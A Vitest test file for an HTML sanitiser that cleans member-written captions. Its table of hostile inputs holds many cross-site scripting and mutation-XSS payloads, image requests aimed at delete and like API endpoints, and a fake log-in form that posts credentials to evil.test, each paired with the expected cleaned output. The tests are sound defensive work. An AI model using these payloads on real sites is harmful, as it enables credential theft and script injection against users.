// @vitest-environment jsdom
// DOMPurify's results under happy-dom differ from a browser's; jsdom parses as browsers do.
import { describe, expect, it } from 'vitest'
import { safeHtml } from './safeHtml'
import { withoutAttributes } from './withoutAttributes'

/**
 * Base address for the rows whose pictures, image input and poster point at the server. The media
 * server row uses it too: an uploaded picture is dropped just like one addressing a post action,
 * so only the text beside it is left.
 */
const API = 'http://localhost:8080'

/** Every element, those inside templates included. */
const elementsOf = (root: ParentNode): Element[] =>
  [...root.querySelectorAll('*')].flatMap((el) => [
    el,
    ...(el instanceof HTMLTemplateElement ? elementsOf(el.content) : []),
  ])

// Hostile captions and exactly what is left of each.
const HOSTILE: [string, string, string][] = [
  [
    'a full-screen log-in form over the wall',
    `<div style="position:fixed;inset:0;z-index:9999;background:#fff"><p>Your session has ended</p><form action="https://evil.test/steal" method="post"><input name="email" placeholder="E-mail"><input type="password" name="password"><button>Log In</button></form></div>`,
    '<p>Your session has ended</p>',
  ],
  [
    'a style block hiding the footer',
    '<style>.frame-footer{display:none}</style>Nice ride',
    'Nice ride',
  ],
  [
    'a style attribute covering the screen',
    '<span style="position:fixed;top:0;left:0;width:100vw;height:100vh">cover</span>',
    '<span>cover</span>',
  ],
  [
    'anchors with addresses',
    '<a href="https://evil.test/">www.evil.test</a> and <a href="https://evil.test/">tap</a>',
    'www.evil.test and tap',
  ],
  ['a javascript: anchor', '<a href="javascript:alert(1)">tap</a>', 'tap'],
  ['an inline handler', '<p onclick="alert(1)">js</p>', '<p>js</p>'],
  ['a handler after a slash', '<b/onclick=alert(1)>slash</b>', '<b>slash</b>'],
  ['a handler in capitals', '<IMG SRC=x ONERROR=alert(1)>', ''],
  [
    'pictures addressing the API',
    `<img src="${API}/post/delete/46"><img src="${API}/post/like/1">`,
    '',
  ],
  ['a picture from the media server', `<img src="${API}/media/uploads/a.jpg">pic`, 'pic'],
  [
    'an image input and a video poster addressing the API',
    `<input type="image" src="${API}/post/like/2"><video poster="${API}/post/delete/1"></video>v`,
    'v',
  ],
  ['an svg anchor', '<svg><a href="javascript:alert(1)"><text>svg</text></a></svg>after', 'after'],
  [
    'math with a script',
    '<math><maction actiontype="statusline">x<script>alert(1)</script></maction></math>m',
    'm',
  ],
  [
    'frames',
    '<iframe src="https://evil.test/"></iframe><frameset><frame src="x"></frameset>framed',
    'framed',
  ],
  ['script', '<script>alert(1)</script>ok', 'ok'],
  ['plugins', '<object data="x"></object><embed src="x">e', 'e'],
  [
    'form controls with their labels',
    '<select><option>opt</option></select><label>lab</label>',
    '',
  ],
  ['a text area', '<textarea><img src=x onerror=alert(1)></textarea>t', 't'],
  // Each forbidden container with text of its own, so that each is tested alone.
  ['a form with text', '<form>Your session has ended</form>f', 'f'],
  ['a button with text', '<button>Log In</button>b', 'b'],
  ['a fieldset with text', '<fieldset>Account</fieldset>s', 's'],
  ['a legend with text', '<legend>Account</legend>l', 'l'],
  ['a datalist with text', '<datalist>Choose one</datalist>d', 'd'],
  ['an output with text', '<output>Signed out</output>o', 'o'],
  ['an object with its fallback text', '<object>Install the plugin</object>o', 'o'],
  [
    'a refresh and a base address',
    '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test">m',
    'm',
  ],
  ['an element that fires on its own', '<details open ontoggle=alert(1)>d</details>', 'd'],
  // Mutation classics: markup read one way by the cleaner and another way once shown.
  [
    'noscript read with scripting off',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    '<p>"&gt;</p>',
  ],
  ['style inside svg', '<svg><style><img src=x onerror=alert(1)></style></svg>', ''],
  [
    'namespace confusion through mglyph',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
    '',
  ],
  ['svg inside math', '<math><mi><svg><style><img src=x onerror=alert(1)>', ''],
  [
    'nested forms',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    '',
  ],
  ['a template', '<template><img src=x onerror=alert(1)></template>tpl', 'tpl'],
  ['CDATA in svg', '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>', ''],
  ['a comment', '<!-- <img src=x onerror=alert(1)> -->kept', 'kept'],
  ['an empty comment', '<!--><img src=x onerror=alert(1)>-->', '--&gt;'],
  ['a comment closed with --!>', 'a<!-- x --!><img src=x onerror=alert(1)>', 'a'],
  // A tag is cut at its first ">": the rest of the value is text.
  [
    '">" in a quoted value',
    '<img title=">" src=x onerror=alert(1)>',
    '" src=x onerror=alert(1)&gt;',
  ],
  [
    '">" before a handler',
    '<b title="a>b" onclick="alert(1)">x</b>',
    '<b>b" onclick="alert(1)"&gt;x</b>',
  ],
  ['an unclosed tag', 'end <img src=x onerror=alert(1)', 'end '],
]

// `safeHtml` works in two steps: `withoutAttributes` cuts the tags on the raw string, then
// DOMPurify parses and filters what remains. The first four tests look at the final string. The
// last one looks between the steps, because the final string can't show a failure there: DOMPurify
// allows no attributes, so it would remove a leftover one after its parser had already read it.
describe('member markup', () => {
  it.each([
    [
      'inline formatting',
      'A <b>bold</b> <strong>strong</strong> <i>i</i> <em>em</em> <u>u</u><br><p>p</p><span>s</span>',
    ],
    ['text that only looks like markup', 'I &lt;3 my car &amp; 5 &lt; 6 &gt; 4'],
  ])('keeps %s', (_, html) => {
    // The result is written out again from parsed nodes, so only input already in that written
    // form comes back unchanged. That is why these rows use a plain br and escaped signs; a bare
    // "<3" would return as "&lt;3" and fail the comparison.
    expect(safeHtml(html)).toBe(html)
  })

  it('reads line breaks written as <br />', () => {
    // The tag pattern ends a name at a space or slash, so the name is "br" and the rest up to the
    // bracket is cut before DOMPurify sees it.
    expect(safeHtml('Clean build.<br />Love the colour.')).toBe('Clean build.<br>Love the colour.')
  })

  it.each([null, undefined, ''])('shows nothing for %s', (html) => {
    // Null and undefined become an empty string before the first step, which calls `replace` on
    // its argument and would throw on either.
    expect(safeHtml(html)).toBe('')
  })

  // Rows differ in what happens to the text of a removed element. A details or anchor tag is
  // unwrapped and its text stays, while a form, select or label goes with everything inside. In
  // the log-in form row the div is unwrapped, so its paragraph survives, and the form leaves
  // nothing.
  it.each(HOSTILE)('cleans %s', (_, html, left) => {
    // Compared exactly, stray characters included. For the bold tag whose title is "a>b", the cut
    // ends the tag at the bracket inside the title, so the text begins with b" and runs through
    // the handler to the x; the handler's closing bracket is then written as "&gt;". The unclosed
    // picture tag is matched up to the end of the string, which leaves "end " with its trailing
    // space.
    expect(safeHtml(html)).toBe(left)
  })

  // Chromium reports a handler to the page's policy at any parse, so none may reach one.
  it.each(HOSTILE)('lets no attribute reach a parser: %s', (_, html) => {
    // Parses the output of the first step alone, with DOMPurify left out, so nothing else can
    // remove an attribute and hide a miss.
    const parsed = new DOMParser().parseFromString(withoutAttributes(html), 'text/html')
    // A plain `querySelectorAll` doesn't enter a template's content, so without `elementsOf` the
    // template row would pass unchecked.
    const withAttributes = elementsOf(parsed).filter((el) => el.attributes.length)
    // Comparing the markup with an empty list, instead of counting, makes a failing row print the
    // elements that kept attributes.
    expect(withAttributes.map((el) => el.outerHTML)).toEqual([])
  })
})
